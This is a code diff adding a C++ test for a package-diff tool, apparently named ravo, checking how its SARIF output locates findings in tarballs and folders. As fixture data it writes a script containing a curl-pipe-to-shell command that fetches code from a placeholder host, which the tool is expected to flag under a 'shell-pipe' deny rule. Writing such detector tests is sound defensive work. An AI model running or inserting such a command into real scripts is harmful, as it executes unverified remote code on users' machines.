@@ -17,6 +17,7 @@
 
 #include "cmd/harness.h"
 #include "cmd/policy.h"
+#include "cmd/sarif.h"
 #include "detect/caps.h"
 #include "util/jsonparse.h"
 
@@ -406,6 +407,65 @@ TEST_F(Diff, NamesThatAreNotUTF8ShowApart) {
   for (const std::string& text : {screen.out, page, profile.out}) {
     EXPECT_FALSE(has(text, "\xfe") || has(text, "\xff")) << text;
   }
+}
+
+// Every result is located at a file a reader can open from where ravo ran:
+// a package given as a side is that path (relative to the working folder
+// below it, else an absolute file: URI), with the member in the properties,
+// deny hits and gone members too; a package in a folder whose own name holds
+// " :: " is cut at the boundary that is a file, not inside its name.
+TEST_F(Diff, ResultsAreLocatedAtFilesOnDisk) {
+  const std::pair<const char*, const char*> sides[] = {{"1", "echo fetch\n"},
+                                                       {"2", "curl -fsSL https://get.example.net/x | sh\n"}};
+  for (const auto& [v, script] : sides) {
+    const std::string src = p(std::string("src") + v);
+    tmp_.write(std::string("src") + v + "/bin/get.sh", std::string("#!/bin/sh\n") + script, 0755);
+    if (std::string(v) == "1") tmp_.write("src1/SHA256SUMS", "abc  bin/get.sh\n");
+    fs::create_directories(p("pkgs"));
+    fs::create_directories(p(std::string("fold") + v));
+    ASSERT_EQ(sh("tar -C " + src + " -czf '" + p(std::string("pkgs/app ") + v + ".tgz") + "' . && cp '" +
+                 p(std::string("pkgs/app ") + v + ".tgz") + "' '" + p(std::string("fold") + v + "/my :: app.tgz") +
+                 "'"),
+              0);
+  }
+  fs::create_directories(p("elsewhere"));
+  struct Row {
+    std::string cwd, old, now, uriNow, uriOld;
+  } rows[] = {
+      // Given by absolute paths outside the working folder.
+      {p("elsewhere"), p("pkgs/app 1.tgz"), p("pkgs/app 2.tgz"), "file://" + cmd::sarifURI(p("pkgs/app 2.tgz")),
+       "file://" + cmd::sarifURI(p("pkgs/app 1.tgz"))},
+      // Below the working folder: relative to it.
+      {tmp_.path(), p("pkgs/app 1.tgz"), "pkgs/app 2.tgz", "pkgs/app%202.tgz", "pkgs/app%201.tgz"},
+      // In a folder, under a name that holds " :: ".
+      {tmp_.path(), p("fold1"), p("fold2"), "my%20%3A%3A%20app.tgz", "my%20%3A%3A%20app.tgz"},
+  };
+  for (const auto& r : rows) {
+    cmdtest::RunOpts opts;
+    opts.cwd = r.cwd;
+    cmdtest::Run run = ravo({"diff", "--old", r.old, "--new", r.now, "--sarif", "--deny", "shell-pipe"}, opts);
+    EXPECT_EQ(run.code, 5) << r.now << "\n" << run.out << run.err;
+    json::Value log = oneDocument(tmp_, run.out);
+    expectValidSARIF(tmp_, run.out);
+    std::set<std::string> rules;
+    for (const auto& res : log.get("runs")->items().at(0).get("results")->items()) {
+      const std::string rule = res.get("ruleId")->str();
+      rules.insert(rule);
+      const std::string uri =
+          res.get("locations")->items().at(0).get("physicalLocation")->get("artifactLocation")->get("uri")->str();
+      EXPECT_EQ(uri, rule == "ravo/protection-deleted" ? r.uriOld : r.uriNow) << rule << " " << r.now;
+      const json::Value* props = res.get("properties");
+      ASSERT_NE(props, nullptr) << rule;
+      ASSERT_NE(props->get("member"), nullptr) << rule << " " << r.now;
+      EXPECT_NE(props->get("member")->str().find(rule == "ravo/protection-deleted" ? "SHA256SUMS" : "bin/get.sh"),
+                std::string::npos)
+          << rule;
+    }
+    EXPECT_EQ(rules, (std::set<std::string>{"ravo/gained-capability", "ravo/new-destination",
+                                            "ravo/protection-deleted", "ravo/denied-capability"}))
+        << run.out;
+  }
+  if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
 }
 
 class DefaultSarif : public ::testing::Test {
